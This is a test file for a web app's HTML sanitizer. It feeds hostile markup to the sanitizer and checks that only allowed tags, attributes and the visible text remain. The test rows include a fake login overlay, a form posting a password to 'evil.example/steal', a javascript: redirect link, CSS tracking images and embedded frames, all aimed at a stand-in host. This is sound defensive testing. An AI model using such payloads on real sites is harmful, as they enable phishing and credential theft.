// @vitest-environment jsdom
// The sanitizer needs a browser's parser: happy-dom's nodes do not answer the
// library's clobbering-safe name lookups, so it runs on jsdom's.
import { describe, expect, it } from 'vitest'
import { sanitizeRichText } from './rich-text'

const ALLOWED = new Set(['P', 'DIV', 'SPAN', 'BR', 'HR', 'BLOCKQUOTE', 'H1', 'H2', 'H3', 'H4', 'H5', 'H6', 'STRONG', 'B', 'EM', 'I', 'U', 'S', 'DEL', 'SMALL', 'SUB', 'SUP', 'UL', 'OL', 'LI', 'TABLE', 'CAPTION', 'THEAD', 'TBODY', 'TFOOT', 'TR', 'TH', 'TD', 'A', 'IMG'])
const ATTRS = new Set(['href', 'src', 'alt', 'title', 'style', 'colspan', 'rowspan', 'target', 'rel'])

function parsed(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

describe('sanitizeRichText', () => {
  // Each row: markup from the server that would act on the app, and the plain text that must stay.
  it.each([
    ['a style element restyling the app', '<p>第一条</p><style>body{display:none} .van-tabbar{top:0}</style>', '第一条'],
    ['a fixed block with a password field', '<div style="position:fixed;inset:0;z-index:9999;background:#fff"><p>请重新登录</p><input type="password" name="pw"></div>', '请重新登录'],
    ['a form sending what was typed elsewhere', '<form action="https://evil.example/steal" method="post"><label>密码</label><input name="p"><button type="submit">登录</button></form>', '密码'],
    ['a picture in a style', '<p style="background:url(https://evil.example/t.png)">背景</p>', '背景'],
    ['an escaped picture in a style', '<p style="background-image:u\\72l(https://evil.example/t.png);color:red">转义</p>', '转义'],
    ['video and audio', '<p>媒体</p><video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video><audio src="https://evil.example/a.mp3" autoplay></audio>', '媒体'],
    ['a source inside a video', '<p>来源</p><video><source src="https://evil.example/v.mp4"></video>', '来源'],
    ['a picture input', '<p>图片按钮</p><input type="image" src="https://evil.example/i.png">', '图片按钮'],
    ['a table background', '<table background="https://evil.example/b.png"><tr><td background="https://evil.example/c.png">表格</td></tr></table>', '表格'],
    ['an SVG image', '<p>矢量</p><svg><image href="https://evil.example/s.png"></image><image xlink:href="https://evil.example/x.png"></image></svg>', '矢量'],
    ['a srcset', '<p>多图</p><img srcset="https://evil.example/1.png 1x, https://evil.example/2.png 2x" src="uploads/a.png">', '多图'],
    ['a picture element', '<p>来源集</p><picture><source srcset="https://evil.example/1.png"><img src="uploads/p.png"></picture>', '来源集'],
    ['a picture from another host over http', '<p>外图</p><img src="http://evil.example/a.png">', '外图'],
    ['a stored path steered to another host', '<p>路径</p><img src="@evil.example/uploads/a.png">', '路径'],
    ['a style sheet and a refresh', '<p>头部</p><link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example/">', '头部'],
    ['frames and objects', '<p>嵌入</p><iframe src="https://evil.example/f"></iframe><object data="https://evil.example/o"></object><embed src="https://evil.example/e">', '嵌入'],
    ['a link into the app or to a script', '<a href="javascript:location=\'https://evil.example/\'">脚本</a><a href="/#/pages/my/setup">站内</a><a href="//evil.example/x">无协议</a>', '脚本站内无协议'],
    ['a link that targets the app window', '<a href="https://evil.example/" target="_top">顶层</a><a href="https://evil.example/" target="_self">本窗</a>', '顶层本窗'],
    ['classes and ids of the app', '<div class="van-overlay van-popup--center" id="app">遮罩</div>', '遮罩'],
  ])('should leave nothing of %s but its text', (_name, html, text) => {
    const out = sanitizeRichText(html)
    const box = parsed(out)
    expect(box.textContent).toContain(text)
    for (const el of box.querySelectorAll('*')) {
      expect(ALLOWED.has(el.tagName), `${el.tagName} in ${out}`).toBe(true)
      for (const attr of el.getAttributeNames()) expect(ATTRS.has(attr), `${attr} in ${out}`).toBe(true)
      if (el.tagName === 'A' && el.hasAttribute('href')) {
        expect(el.getAttribute('target')).toBe('_blank')
        expect(el.getAttribute('rel')).toContain('noopener')
      }
    }
    expect(out).not.toMatch(/position|url\(|@evil|srcset|class=|id=|javascript:|\/#\/|href="\/\//i)
    // no picture or style from another host (a link out may stay, in a window of its own)
    for (const el of box.querySelectorAll('img, [style]')) expect(el.outerHTML).not.toContain('evil.example')
  })

  it('should keep the text elements, emphasis styles, links out and our pictures', () => {
    const out = sanitizeRichText(
      '<h3 style="text-align:center">用户协议</h3><p>第一条<br>第二行</p><ul><li><strong>重要</strong></li></ul><ol><li><em>条款</em></li></ol>' +
        '<p><span style="font-weight:bold;color:red;position:absolute;top:0">加粗</span></p>' +
        '<p><a href="https://velmo.example/rules">规则</a> <a href="mailto:help@velmo.example">邮件</a> <a href="tel:4000000000">电话</a></p>' +
        '<img src="uploads/a.png" alt="示意"><img src="/static/my/tx_boy.png">',
    )
    const box = parsed(out)
    expect(box.querySelector('h3')?.getAttribute('style')).toBe('text-align: center')
    expect(box.querySelector('p')?.innerHTML).toBe('第一条<br>第二行')
    expect(box.querySelector('ul strong')?.textContent).toBe('重要')
    expect(box.querySelector('ol em')?.textContent).toBe('条款')
    expect(box.querySelector('span')?.getAttribute('style')).toBe('color: red; font-weight: bold')
    expect([...box.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.target, a.rel])).toEqual([
      ['https://velmo.example/rules', '_blank', 'noopener noreferrer'],
      ['mailto:help@velmo.example', '_blank', 'noopener noreferrer'],
      ['tel:4000000000', '_blank', 'noopener noreferrer'],
    ])
    expect([...box.querySelectorAll('img')].map((img) => [img.getAttribute('src'), img.alt])).toEqual([
      ['/uploads/a.png', '示意'],
      ['/static/my/tx_boy.png', ''],
    ])
  })

  it.each([null, undefined, 7, '', '   '])('should give nothing for %j', (value) => {
    expect(sanitizeRichText(value)).toBe('')
  })
})
